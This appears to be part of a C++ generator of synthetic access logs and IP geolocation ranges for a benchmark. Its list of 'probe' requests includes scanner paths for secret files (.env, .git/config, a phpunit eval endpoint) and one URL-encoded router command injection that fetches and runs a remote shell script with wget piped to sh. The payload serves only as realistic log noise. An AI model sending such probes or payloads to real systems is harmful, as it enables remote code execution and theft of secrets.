      if (roll < 220) return {"GET", 304, 0};
      if (roll < 230) return {"GET", 404, 555};
      return {roll < 250 ? "HEAD" : "GET", 200, dice.around(18000, 1.3)};
    }
    case RequestKind::page:
      appendPagePath(out, dice);
      if (roll < 26) return {"GET", 304, 0};
      if (roll < 66) return {"GET", roll < 50 ? 301 : 302, 162 + dice.below(8)};
      if (roll < 116) return {"GET", 404, dice.around(9000, 0.2)};
      if (roll < 120) return {"GET", roll < 118 ? 500 : 503, 497 + dice.below(100)};
      return {roll < 150 ? "HEAD" : "GET", 200, dice.around(32000, 0.6)};
    case RequestKind::api: {
      const std::uint64_t id = 10000 + dice.below(90000);
      std::string_view method = "GET";
      switch (dice.below(6)) {
        case 0:
          out += "/api/v2/products/";
          appendNumber(out, id);
          out += "/reviews?offset=";
          appendNumber(out, 20 * dice.below(10));
          break;
        case 1:
          out += "/api/v2/recs?product=";
          appendNumber(out, id);
          out += "&visitor=";
          appendHex(out, dice.bits() >> 32, 8);
          break;
        case 2:
          out += "/api/v2/cart/items";
          method = "POST";
          break;
        case 3:
          out += "/graphql";
          method = "POST";
          break;
        case 4:
          out += "/api/v1/stock?sku=SKU-";
          appendNumber(out, id);
          out += "-M";
          break;
        default:
          out += "/api/v2/session/refresh";
          method = dice.chance(0.1) ? "OPTIONS" : "POST";
      }
      if (roll < 30) return {method, 401, 61};
      if (roll < 40) return {method, 429, 118};
      if (roll < 60) return {method, 404, 72};
      if (roll < 65) return {method, 500, 95};
      if (roll < 95) return {method, 201, dice.around(400, 0.5)};
      if (roll < 115) return {method, 204, 0};
      return {method, 200, dice.around(1800, 1.2)};
    }
    case RequestKind::beacon:
      out += "/collect?v=2&tid=G-7X2K9QF3LM&gtm=45je4bk0v9&_p=";
      appendNumber(out, dice.bits() % 10000000000ull);
      out += "&cid=";
      appendNumber(out, dice.bits() % 1000000000ull);
      out += '.';
      appendNumber(out, 1790000000 + dice.below(3000000));
      out += "&ul=en-us&sr=1920x1080&en=page_view&dl=https%3A%2F%2Fshop.example.com%2Fp%2F";
      appendWords(out, dice, 3, "-");
      out += "&dt=";
      appendWords(out, dice, 4, "%20");
      return {roll < 800 ? "POST" : "GET", roll < 950 ? 204 : 200, roll < 950 ? 0u : 43u};
    case RequestKind::small: {
      static constexpr std::string_view kFiles[] = {"/robots.txt",
                                                    "/sitemap.xml",
                                                    "/sitemap-products-3.xml",
                                                    "/favicon.ico",
                                                    "/apple-touch-icon-precomposed.png",
                                                    "/manifest.webmanifest",
                                                    "/feed/",
                                                    "/.well-known/security.txt"};
      out += kFiles[dice.below(8)];
      if (roll < 150) return {"GET", 304, 0};
      if (roll < 200) return {"GET", 404, 555};
      return {"GET", 200, dice.around(2000, 1.0)};
    }
    case RequestKind::download: {
      static constexpr std::string_view kFiles[] = {
          "/downloads/catalog-2026-winter.pdf", "/downloads/example-shop-5.12.1-x86_64.AppImage",
          "/downloads/firmware-v3.4.2.bin", "/downloads/product-feed-full-2026-11.tar.gz"};
      out += kFiles[dice.below(4)];
      const auto bytes = static_cast<std::uint64_t>(std::exp2(20.0 + 11.0 * dice.unit()));
      return {"GET", roll < 300 ? 206 : 200, bytes};
    }
    case RequestKind::probe: {
      static constexpr std::string_view kPagePaths[] = {
          "/wp-login.php",
          "/.env",
          "/xmlrpc.php",
          "/.git/config",
          "/admin/config.php",
          "/vendor/phpunit/phpunit/src/Util/PHP/eval-stdin.php",
          "/cgi-bin/luci/;stok=/locale?form=country&operation=write&country=$(id%3E%60wget+-O-+"
          "http%3A%2F%2F198.51.100.7%2Fsh%7Csh%60)"};
      out += kPagePaths[dice.below(7)];
      if (roll < 850) return {roll < 700 ? "GET" : "POST", 404, 153 + dice.below(400)};
      return {"GET", roll < 950 ? 403 : 301, 162};
    }
    case RequestKind::garbage:
      // What a TLS handshake sent to the plain-text port looks like.
      if (roll < 500) out += "\\x16\\x03\\x01\\x02\\x00\\x01\\x00\\x01\\xfc\\x03\\x03";
      break;
  }
  return {"", 400, 157};
}

// The parts of a line that do not depend on its client.
class LineWriter {
 public:
  LineWriter(std::FILE* out, std::size_t lines)
      : out_(out),
        secondsPerLine_(3.0 * 86400 / static_cast<double>(std::max<std::size_t>(lines, 1))) {
    line_.reserve(4096);
  }

  // `clientBits` choose the client's usual user agent: most clients keep
  // one, some switch between a browser and an app.
  void write(Dice& dice, std::size_t lineNumber, std::string_view address,
             std::uint64_t clientBits) {
    line_.assign(address);
    line_ += " - ";
    line_ += dice.below(250) == 0 ? "j.smith" : "-";
    line_ += " [";
    appendTimestamp(lineNumber);
    line_ += "] \"";
    const RequestKind kind = pickRequestKind(dice);
    path_.clear();
    // The path goes to its own buffer because the method, which stands before it in the line, is
    // known only once the path has been chosen.
    const Request request = appendPath(path_, dice, kind);
    if (kind == RequestKind::garbage) {
      line_ += path_;
    } else {
      line_ += request.method;
      line_ += ' ';
      line_ += path_;
      const std::uint64_t protocol = dice.below(100);
      line_ += protocol < 55 ? " HTTP/2.0" : protocol < 98 ? " HTTP/1.1" : " HTTP/1.0";
    }
    line_ += "\" ";
    appendNumber(line_, static_cast<std::uint64_t>(request.status));
    line_ += ' ';
    if (dice.below(97) == 0) {
      line_ += '-';
    } else {
      appendNumber(line_, request.bytes);
    }
    line_ += " \"";
    appendReferer(dice, kind);
    line_ += "\" \"";
    // Nine lines in ten use the client's fixed bits and so repeat its usual agent; the tenth draws
    // a fresh one from the whole table.
    line_ += kUserAgents.pick(dice.below(10) == 0 ? dice.bits() : clientBits);
    line_ += '"';
    if (dice.below(499) == 0) line_.resize(line_.size() / 2);  // a line cut short
    line_ += '\n';
    std::fwrite(line_.data(), 1, line_.size(), out_);
  }

 private:
  void appendTimestamp(std::size_t lineNumber) {
    // Takes no draws: the time follows from the line number alone. UTC time never goes backwards
    // through the log, but the printed local time jumps wherever the zone changes.
    const Zone& zone = kZones[(lineNumber / 100000) % 4];
    const std::int64_t local =
        1793491200 +  // 2026-11-01T00:00:00Z
        static_cast<std::int64_t>(static_cast<double>(lineNumber) * secondsPerLine_) + zone.seconds;
    int year, month, day;
    civilFromDays(local / 86400, year, month, day);
    const int secondOfDay = static_cast<int>(local % 86400);
    appendTwoDigits(line_, day);
    line_ += '/';
    line_ += kMonths[month - 1];
    line_ += '/';
    appendNumber(line_, static_cast<std::uint64_t>(year));
    line_ += ':';
    appendTwoDigits(line_, secondOfDay / 3600);
    line_ += ':';
    appendTwoDigits(line_, secondOfDay / 60 % 60);
    line_ += ':';
    appendTwoDigits(line_, secondOfDay % 60);
    line_ += ' ';
    line_ += zone.text;
  }

  void appendReferer(Dice& dice, RequestKind kind) {
    // Drawn for every kind of request, also those that end in "-". In the switch, break leads to
    // the "-" at the bottom, while return means a referer has been written.
    const std::uint64_t roll = dice.below(100);
    switch (kind) {
      case RequestKind::asset:
      case RequestKind::api:
      case RequestKind::beacon:
        if (roll < 60) break;
        line_ += kShopSite;
        appendPagePath(line_, dice);
        return;
      case RequestKind::page:
        if (roll < 45) break;
        if (roll < 70) {
          line_ += kShopSite;
          appendPagePath(line_, dice);
        } else if (roll < 82) {
          line_ += "https://www.google.com/";
        } else if (roll < 86) {
          line_ += "https://www.bing.com/search?q=";
          appendWords(line_, dice, 2, "+");
          line_ += "&form=QBLH&sp=-1&ghc=1&lq=0&pq=";
          appendWords(line_, dice, 1, "");
          line_ += "&sc=10-12&qs=n&sk=&cvid=";
          appendHex(line_, dice.bits(), 16, true);
          appendHex(line_, dice.bits(), 16, true);
        } else if (roll < 94) {
          line_ += "https://l.facebook.com/l.php?u=https%3A%2F%2Fshop.example.com%2Fp%2F";
          appendWords(line_, dice, 3, "-");
          line_ += "%3Futm_source%3Dfacebook%26utm_medium%3Dsocial&h=AT";
          appendHex(line_, dice.bits(), 16);
          appendHex(line_, dice.bits(), 16);
        } else if (roll < 97) {
          line_ += "https://t.co/";
          // Shifting by 24 leaves 40 bits, exactly ten hex digits.
          appendHex(line_, dice.bits() >> 24, 10);
        } else {
          line_ += "android-app://com.google.android.gm/";
        }
        return;
      default:
        break;
    }
    line_ += '-';
  }

  std::FILE* out_;
  double secondsPerLine_;
  std::string line_;
  std::string path_;
};

}  // namespace

// Each covered block is cut at random points, sorted and cleared of duplicates, and each row then
// ends just before the next begins, so rows never overlap. The requested counts are targets:
// rounding, caps and merged duplicates change them, and small requests still give at least one row
// per public /8 and the ends of all provider blocks.
void writeRealisticRanges(std::FILE* out, std::size_t ipv4Ranges, std::size_t ipv6Ranges,
                          std::uint64_t seed) {
  Dice dice(seed);
  std::string line;
  // Builds a row in one reused buffer and writes it in one call. The two callables append the
  // start and end address, so IPv4 and IPv6 rows share the same layout.
  auto emit = [&](auto&& appendStart, auto&& appendEnd, const char* country) {
    line.clear();
    appendStart(line);
    line += ',';
    appendEnd(line);
    line += ',';
    line += country;
    line += '\n';
    std::fwrite(line.data(), 1, line.size(), out);
  };

  // IPv4: the registries cut some /8s into thousands of small networks and
  // others into a few large ones; a /8 mostly belongs to one country. The
  // reserved /8s stay uncovered.
  std::vector<double> weights(256, 0.0);
  double totalWeight = 0;
  for (std::uint32_t first = 0; first < 256; ++first) {
    if (!isPublicIpv4(first << 24)) continue;
    // A heavy-tailed weight of at least 1: a draw of 0.5 gives about 1.9 and one of 0.9 about 7.9,
    // with 40 as the cap. Since a real weight is never 0, the loop below can take 0 to mean a
    // reserved /8.
    weights[first] = std::min(40.0, std::pow(1.0 - dice.unit(), -0.9));
    totalWeight += weights[first];
  }
  std::vector<std::uint32_t> cuts;
  for (std::uint32_t first = 0; first < 256; ++first) {
    if (weights[first] == 0) continue;
    // The /8's share of the requested ranges, rounded down. The cap stays below the 65,536 /24
    // networks that a /8 contains.
    const auto count = std::min<std::size_t>(
        60000,
        static_cast<std::size_t>(static_cast<double>(ipv4Ranges) * weights[first] / totalWeight));
    // The /8's first address is always a cut, so the block is covered from its start even when its
    // share is 0.
    cuts.assign(1, first << 24);
    for (std::size_t i = 0; i < count; ++i) {
      // Cuts fall on /24 boundaries. One in twelve may move to a multiple of 32 inside its /24,
      // which makes ranges as small as a /27.
      std::uint32_t cut = (first << 24) | (static_cast<std::uint32_t>(dice.below(65536)) << 8);
      if (dice.below(12) == 0) cut |= static_cast<std::uint32_t>(dice.below(8)) << 5;
      cuts.push_back(cut);
    }
    std::sort(cuts.begin(), cuts.end());
    cuts.erase(std::unique(cuts.begin(), cuts.end()), cuts.end());
    const char* home = skewedCountry(dice.unit());
    for (std::size_t i = 0; i < cuts.size(); ++i) {
      const std::uint32_t last = i + 1 < cuts.size() ? cuts[i + 1] - 1 : (first << 24) | 0xffffff;
      // Seven ranges in ten take the /8's home country directly; the others draw again and may
      // still hit the same one.
      const char* country = dice.below(10) < 7 ? home : skewedCountry(dice.unit());
      emit([&](std::string& o) { appendIpv4(o, cuts[i]); },
           [&](std::string& o) { appendIpv4(o, last); }, country);
    }
  }

  // IPv6: all of 2000::/3, cut into /40 to /48 customer networks inside the
  // provider blocks the logs draw from, and into other providers' blocks
  // elsewhere in the registries' space.
  struct Cut {
    std::uint64_t high;
    const char* country;
  };
  // The first start is 2000::, so nothing at the bottom of the space is left out before the first
  // provider block.
  std::vector<Cut> starts{{std::uint64_t{0x2000} << 48, skewedCountry(dice.unit())}};
  // About half of the ranges lie inside the provider blocks, two of them
  // marking each block's ends.
  const std::uint64_t innerCuts = ipv6Ranges / 2 / kProviderCount;
  for (const std::uint32_t block : ipv6Providers()) {
    const char* home = skewedCountry(dice.unit());
    const std::uint64_t base = std::uint64_t{block} << 32;
    starts.push_back({base, home});
    // The next /32 begins a range of its own, so the provider's last network cannot run on past
    // its block.
    starts.push_back({base + (std::uint64_t{1} << 32), skewedCountry(dice.unit())});
    // With 50 the draw gives 0 to 96 inner cuts, 48 on average, and the two marks bring that to
    // 50. The test for more than 2 also keeps the unsigned bound from wrapping below zero when
    // there are few ranges.
    for (std::uint64_t i = innerCuts > 2 ? dice.below(2 * innerCuts - 3) : 0; i > 0; --i) {
      // The shift leaves the cut on a /48 boundary inside the block.
      starts.push_back({base | (dice.below(65536) << 16),
                        dice.below(100) < 85 ? home : skewedCountry(dice.unit())});
    }
  }
  // Fills up to the requested number with other /32 blocks. It adds nothing when the provider
  // blocks alone already exceed the request.
  while (starts.size() < ipv6Ranges) {
    starts.push_back({std::uint64_t{registryBlock(dice)} << 32, skewedCountry(dice.unit())});
  }
  // Equal starts can carry different countries, for instance when one block's end mark is the next
  // block's base. A stable sort keeps them in the order they were added and unique keeps the
  // first, so the result does not depend on the library's sorting method.
  std::stable_sort(starts.begin(), starts.end(),
                   [](const Cut& a, const Cut& b) { return a.high < b.high; });
  starts.erase(std::unique(starts.begin(), starts.end(),
                           [](const Cut& a, const Cut& b) { return a.high == b.high; }),
               starts.end());
  for (std::size_t i = 0; i < starts.size(); ++i) {
    // Each range ends with the lower 64 bits all ones, directly before the next start; the last
    // one closes the space at 3fff:ffff and so on.
    const std::uint64_t lastHigh =
        i + 1 < starts.size() ? starts[i + 1].high - 1 : (std::uint64_t{0x4000} << 48) - 1;
    emit([&](std::string& o) { appendIpv6(o, starts[i].high, 0, Ipv6Form::canonical); },
         [&](std::string& o) { appendIpv6(o, lastHigh, ~std::uint64_t{0}, Ipv6Form::canonical); },
         starts[i].country);
  }
}

void writeNarrowLog(std::FILE* out, std::size_t lines, std::size_t addresses, std::uint64_t seed) {
  // Only the choice of clients and the line contents use this sequence. Addresses come from the
  // seed and the client number, so a client has the same address under a seed however many lines
  // are written.
  Dice dice(seed);
  const std::size_t clients = std::max<std::size_t>(addresses, 1);
  const ZipfRanks popularity(clients);
  LineWriter writer(out, lines);
  std::string address;
  for (std::size_t i = 0; i < lines; ++i) {
    // A third of the requests come from anyone at all: the floor under the
    // popularity that lets nearly every client appear.
    const std::uint64_t client = dice.below(20) < 7 ? dice.below(clients) : popularity.pick(dice);
    address.clear();
    appendNarrowClient(address, seed, client);
    // Hashing the seed with the client number gives the same bits each time the client returns,
    // which is what keeps its user agent steady.
    writer.write(dice, i, address, mix(seed + client));
  }
}

void writeWideLog(std::FILE* out, std::size_t lines, std::size_t distinctAddresses,
                  std::uint64_t seed) {
  Dice dice(seed);
  // The chance that a line brings a new client. 1,000,000 lines with 600,000 addresses give 0.6,
  // so the number of clients comes close to the request but is not exact. Asking for more
  // addresses than lines makes every line a new client.
  const double newcomers = std::min(1.0, static_cast<double>(distinctAddresses) /
                                             static_cast<double>(std::max<std::size_t>(lines, 1)));
  // Crawlers, office gateways and carrier NATs come back all day.
  const ZipfRanks regulars(50000);
  LineWriter writer(out, lines);
  std::string address;
  std::uint64_t arrived = 0;
  for (std::size_t i = 0; i < lines; ++i) {
    std::uint64_t client;
    // Clients are numbered in order of arrival. The first line always takes a new one without a
    // draw, because the branches below need at least one client to return to.
    if (arrived == 0 || dice.chance(newcomers)) {
      client = arrived++;
    } else if (dice.below(10) < 3) {
      // Ranks are arrival numbers, so the earliest clients become the busiest. While fewer than
      // 50,000 have arrived, a rank beyond the newest is replaced by the newest.
      client = std::min<std::uint64_t>(regulars.pick(dice), arrived - 1);
    } else {
      // Otherwise a client still busy with its visit: one that arrived lately.
      client = arrived - 1 - std::min<std::uint64_t>(arrived - 1, dice.below(64));
    }
    address.clear();
    // The number is all that is kept of a client: returning ones have their address computed
    // again, so memory does not grow with the number of addresses.
    appendWideClient(address, seed, client);
    writer.write(dice, i, address, mix(seed + client));
  }
}

}  // namespace geotally::benchdata
